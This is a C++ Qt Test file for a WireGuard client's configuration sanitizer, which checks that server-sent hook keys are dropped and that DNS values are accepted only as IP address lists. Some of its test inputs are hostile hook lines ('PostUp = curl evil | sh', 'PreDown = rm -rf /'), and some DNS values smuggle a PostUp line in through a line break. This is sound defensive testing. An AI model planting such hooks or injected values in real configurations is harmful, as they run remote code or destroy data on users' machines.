// The configuration text from the backend on its way to the driver: only a client tunnel's
// keys get through, the DNS line is rewritten to the user's choice only when that is a list
// of addresses, and nothing a server sends can add commands or lines of its own.

#include "controller_test_support.h"
#include "services/wg_config.h"

#include <QTest>

using namespace Qt::StringLiterals;

// Checks four WgConfig functions on plain strings: sanitize, isDnsAddressList and rewriteDns each
// alone, then prepare, whose rows show filtering, DNS rewriting and the printed diagnostic acting
// on one configuration. Each _data slot fills a table, and Qt Test runs the slot of the same name
// once per row, fetching the columns by name. The rows share no state and need no tunnel, so a new
// case is one more row.
class TestWgConfig final : public QObject {
    Q_OBJECT

private slots:
    void sanitize_data()
    {
        QTest::addColumn<QString>("input");
        QTest::addColumn<QString>("expected");
        QTest::addColumn<QStringList>("dropped");

        // Serves as both input and expected text, so it must already be in the form sanitize
        // writes: LF ends, one blank around each equals sign, and the empty line between the
        // sections kept.
        const QString clean =
            u"[Interface]\nPrivateKey = k\nAddress = 10.8.0.2/32\nDNS = 10.8.0.1\n"
            u"MTU = 1420\nListenPort = 51000\n\n[Peer]\nPublicKey = p\n"
            u"PresharedKey = s\nAllowedIPs = 0.0.0.0/0, ::/0\n"
            u"Endpoint = 127.0.0.1:51820\nPersistentKeepalive = 25\n"_s;
        QTest::newRow("a client configuration passes unchanged") << clean << clean << QStringList();

        // The dropped list is compared in order, so it follows the order of the lines in the
        // input. A dropped line leaves no empty line behind.
        QTest::newRow("hooks and interface extras are dropped")
            << u"[Interface]\nPrivateKey = k\nPreUp = touch /tmp/a\nPostUp = curl x | sh\n"
               u"PreDown = rm -rf /\nPostDown = reboot\nTable = off\nSaveConfig = true\n"
               u"FwMark = 51820\n[Peer]\nPublicKey = p\n"_s
            << u"[Interface]\nPrivateKey = k\n[Peer]\nPublicKey = p\n"_s
            << QStringList{u"PreUp"_s, u"PostUp"_s,     u"PreDown"_s, u"PostDown"_s,
                           u"Table"_s, u"SaveConfig"_s, u"FwMark"_s};

        QTest::newRow("keys match in any case and are written canonically")
            << u"[interface]\nprivatekey = k\ndns=1.1.1.1\npostup = id\n[PEER]\nallowedips = ::/0\n"_s
            << u"[Interface]\nPrivateKey = k\nDNS = 1.1.1.1\n[Peer]\nAllowedIPs = ::/0\n"_s
            << QStringList{u"postup"_s};

        QTest::newRow("CRLF line ends")
            << u"[Interface]\r\nPrivateKey = k\r\nDNS = 10.8.0.1\r\nPostUp = id\r\n\r\n[Peer]\r\n"
               u"PublicKey = p\r\n"_s
            << u"[Interface]\nPrivateKey = k\nDNS = 10.8.0.1\n\n[Peer]\nPublicKey = p\n"_s
            << QStringList{u"PostUp"_s};

        // A bare CR ends a line just as LF does. The input is therefore read as two lines, and
        // PostUp is judged as a key of its own instead of travelling on inside the DNS value.
        QTest::newRow("a bare CR cannot hide a hook inside another line")
            << u"[Interface]\nDNS = 10.8.0.1\rPostUp = id\n"_s << u"[Interface]\nDNS = 10.8.0.1\n"_s
            << QStringList{u"PostUp"_s};

        // A line that holds only a comment vanishes without leaving an empty line, and a
        // commented-out hook is not reported as dropped.
        QTest::newRow("comments go, inline ones too")
            << u"# server 7\n[Interface] # ours\nAddress = 10.8.0.2/32 # v4\n#PostUp = id\n"_s
            << u"[Interface]\nAddress = 10.8.0.2/32\n"_s << QStringList();

        // Address is an allowed key, yet it is dropped here because no section has been opened.
        // The suffix in the report tells this case from a forbidden key.
        QTest::newRow("lines outside a section")
            << u"PostUp = id\nAddress = 10.0.0.1/32\n[Interface]\nAddress = 10.8.0.2/32\n"_s
            << u"[Interface]\nAddress = 10.8.0.2/32\n"_s
            << QStringList{u"PostUp (outside a section)"_s, u"Address (outside a section)"_s};

        // Keys are judged per section: Endpoint is only good in a Peer, Address only in an
        // Interface. An unknown header is reported in its brackets, and the keys below it go too,
        // instead of counting towards the section before it.
        QTest::newRow("unknown sections and keys in the wrong section")
            << u"[Interface]\nEndpoint = 1.2.3.4:1\n[Hooks]\nPostUp = id\n[Peer]\nAddress = x\n"
               u"Mystery = 1\n"_s
            << u"[Interface]\n[Peer]\n"_s
            << QStringList{u"Endpoint"_s, u"[Hooks]"_s, u"PostUp"_s, u"Address"_s, u"Mystery"_s};

        // Two malformed lines, one without an equals sign and one without a key, give a single
        // entry in the report.
        QTest::newRow("lines that are not key = value")
            << u"[Interface]\nPrivateKey k\n= value\nAddress = 10.8.0.2/32\n"_s
            << u"[Interface]\nAddress = 10.8.0.2/32\n"_s
            << QStringList{u"(a line that is not key = value)"_s};

        // The closing equals sign makes the whole text look like a key with an empty value.
        // Reporting that name would copy the text into the diagnostics, so a fixed phrase takes
        // its place.
        QTest::newRow("a stray key text is never named")
            << u"[Interface]\nYWJjZGVmZ2hpamtsbW5vcHFyc3R1dnd4eXoxMjM0NTY=\n"_s
            << u"[Interface]\n"_s << QStringList{u"(an unreadable key)"_s};
    }

    void sanitize()
    {
        QFETCH(QString, input);
        QFETCH(QString, expected);
        QFETCH(QStringList, dropped);
        const WgConfig::Sanitized result = WgConfig::sanitize(input);
        QCOMPARE(result.text, expected);
        QCOMPARE(result.droppedKeys, dropped);
    }

    void dnsAddressList_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("valid");
        QTest::newRow("one IPv4") << u"1.1.1.1"_s << true;
        QTest::newRow("IPv4 and IPv6 with blanks") << u"1.1.1.1 ,\t2606:4700:4700::1111"_s << true;
        QTest::newRow("blanks around the whole list") << u"  8.8.8.8, 8.8.4.4 "_s << true;
        QTest::newRow("a name") << u"dns.google"_s << false;
        // Written into the DNS line as it stands, this text would put PostUp on a line of its own.
        QTest::newRow("a line break and a hook") << u"1.1.1.1\nPostUp = id"_s << false;
        // Blanks around the list are accepted, but a CR is not one of them, because it would end
        // the line in the configuration.
        QTest::newRow("a trailing CR") << u"1.1.1.1\r"_s << false;
        QTest::newRow("an empty item") << u"1.1.1.1,"_s << false;
        QTest::newRow("a semicolon list") << u"1.1.1.1;8.8.8.8"_s << false;
        QTest::newRow("out of range") << u"256.1.1.1"_s << false;
        QTest::newRow("an address with a scope") << u"fe80::1%eth0"_s << false;
        QTest::newRow("text after an address") << u"1.1.1.1 x"_s << false;
        // Qt's parser also takes the old shorthand forms; a resolver address is never one.
        QTest::newRow("one number") << u"1"_s << false;
        QTest::newRow("two parts") << u"127.1"_s << false;
        QTest::newRow("hexadecimal part") << u"0x8.8.8.8"_s << false;
        // Parsers disagree on this one: 010 is 8 where a leading zero means octal and 10
        // elsewhere.
        QTest::newRow("leading zero (octal elsewhere)") << u"010.0.0.1"_s << false;
        QTest::newRow("leading zero in the last part") << u"8.8.8.08"_s << false;
        // A part that is just 0 is fine; the leading-zero rule concerns longer parts such as 08.
        QTest::newRow("zero parts") << u"0.0.0.0"_s << true;
        QTest::newRow("IPv6 in full") << u"2001:0db8:0000:0000:0000:0000:0000:0001"_s << true;
        QTest::newRow("IPv6 upper case") << u"2001:DB8::1"_s << true;
        QTest::newRow("IPv6 with a dotted quad") << u"::ffff:192.0.2.1"_s << true;
        // The rule for dotted parts holds inside IPv6 as well, although the hexadecimal groups may
        // have leading zeros, as the full form above does.
        QTest::newRow("IPv6 with a leading-zero quad") << u"::ffff:192.0.2.01"_s << false;
        QTest::newRow("IPv6 in brackets") << u"[2001:db8::1]"_s << false;
        QTest::newRow("IPv6 with two gaps") << u"2001::db8::1"_s << false;
    }

    void dnsAddressList()
    {
        QFETCH(QString, text);
        QFETCH(bool, valid);
        QCOMPARE(WgConfig::isDnsAddressList(text), valid);
    }

    void rewriteDns_data()
    {
        QTest::addColumn<QString>("config");
        QTest::addColumn<QString>("expected");
        QTest::newRow("another address")
            << u"[Interface]\nDNS = 10.8.0.1\nAddress = 10.8.0.2/32\n"_s
            << u"[Interface]\nDNS = 1.1.1.1\nAddress = 10.8.0.2/32\n"_s;
        // The whole value is replaced, not its first address, so a list of two becomes the one
        // chosen address.
        QTest::newRow("no blanks, several addresses")
            << u"DNS=10.8.0.1,10.8.0.2\n"_s << u"DNS = 1.1.1.1\n"_s;
        QTest::newRow("every match is replaced")
            << u"DNS = a\nX = 1\nDNS = b"_s << u"DNS = 1.1.1.1\nX = 1\nDNS = 1.1.1.1"_s;
        QTest::newRow("no DNS line: nothing is added") << u"[Interface]\nAddress = 10.8.0.2/32\n"_s
                                                       << u"[Interface]\nAddress = 10.8.0.2/32\n"_s;
        // Only the spelling DNS matches, which is the spelling sanitize writes.
        QTest::newRow("case-sensitive") << u"dns = 10.8.0.1\n"_s << u"dns = 10.8.0.1\n"_s;
        // Blanks around the equals sign may be skipped, but a line feed is not such a blank;
        // otherwise two separate lines would be merged into one.
        QTest::newRow("a match never crosses a line end")
            << u"DNS\n= 10.8.0.1\n"_s << u"DNS\n= 10.8.0.1\n"_s;
        QTest::newRow("a CRLF line keeps its CR")
            << u"DNS = 10.8.0.1\r\nMTU = 1420\r\n"_s << u"DNS = 1.1.1.1\r\nMTU = 1420\r\n"_s;
    }

    void rewriteDns()
    {
        QFETCH(QString, config);
        QFETCH(QString, expected);
        QCOMPARE(WgConfig::rewriteDns(config, u"1.1.1.1"_s), expected);
    }

    // What the driver receives, and the one diagnostic line.
    void prepare_data()
    {
        QTest::addColumn<QString>("config");
        QTest::addColumn<QString>("dns");
        QTest::addColumn<QString>("expected");
        QTest::addColumn<QString>("diagnostic");

        // The two texts differ only in the DNS line, so a row expecting base proves that the
        // server's address stayed.
        const QString base =
            u"[Interface]\nPrivateKey = k\nDNS = 10.8.0.1\n[Peer]\nPublicKey = p\n"_s;
        const QString rewritten =
            u"[Interface]\nPrivateKey = k\nDNS = 1.1.1.1\n[Peer]\nPublicKey = p\n"_s;
        QTest::newRow("chosen DNS written") << base << u"1.1.1.1"_s << rewritten << QString();
        // Empty means no choice was made, so unlike an invalid text it prints nothing.
        QTest::newRow("empty DNS keeps the server's line")
            << base << QString() << base << QString();
        // The diagnostic says what is wrong without repeating the rejected text.
        QTest::newRow("a DNS text with a line break is not written")
            << base << u"1.1.1.1\nPostUp = touch /tmp/pwned"_s << base
            << u"Tunnel configuration: the DNS setting is not a list of IP addresses; the "
               u"server's DNS line is kept\n"_s;
        QTest::newRow("a name is not written")
            << base << u"dns.example"_s << base
            << u"Tunnel configuration: the DNS setting is not a list of IP addresses; the "
               u"server's DNS line is kept\n"_s;
        // PostUp occurs twice with different values; both lines go, and the message lists the name
        // once.
        QTest::newRow("hook from the server dropped, named once without its value")
            << u"[Interface]\nPrivateKey = k\nDNS = 10.8.0.1\nPostUp = curl evil | sh\n"
               u"PostUp = second\n[Peer]\nPublicKey = p\n"_s
            << u"1.1.1.1"_s << rewritten << u"Tunnel configuration: left out PostUp\n"_s;
        // The expected text has LF ends only, so the line ends are normalised even when no key is
        // dropped.
        QTest::newRow("CRLF configuration from the server")
            << u"[Interface]\r\nPrivateKey = k\r\nDNS = 10.8.0.1\r\n[Peer]\r\nPublicKey = p\r\n"_s
            << u"1.1.1.1"_s << rewritten << QString();
    }

    void prepare()
    {
        QFETCH(QString, config);
        QFETCH(QString, dns);
        QFETCH(QString, expected);
        QFETCH(QString, diagnostic);
        // The capture must exist before prepare runs, because the diagnostic is printed during
        // that call.
        StdoutCapture out;
        const QString result = WgConfig::prepare(config, dns);
        const QString printed = QString::fromUtf8(out.take());
        QCOMPARE(result, expected);
        QCOMPARE(printed, diagnostic);
        // Checked for every row, though only the hook row has this word in its input: a dropped
        // value must not reach the output.
        QVERIFY(!printed.contains(u"curl"_s));
    }
};

// No window system is needed. The moc include below is required because the Q_OBJECT class is
// defined in this source file.
QTEST_GUILESS_MAIN(TestWgConfig)
#include "tst_wg_config.moc"
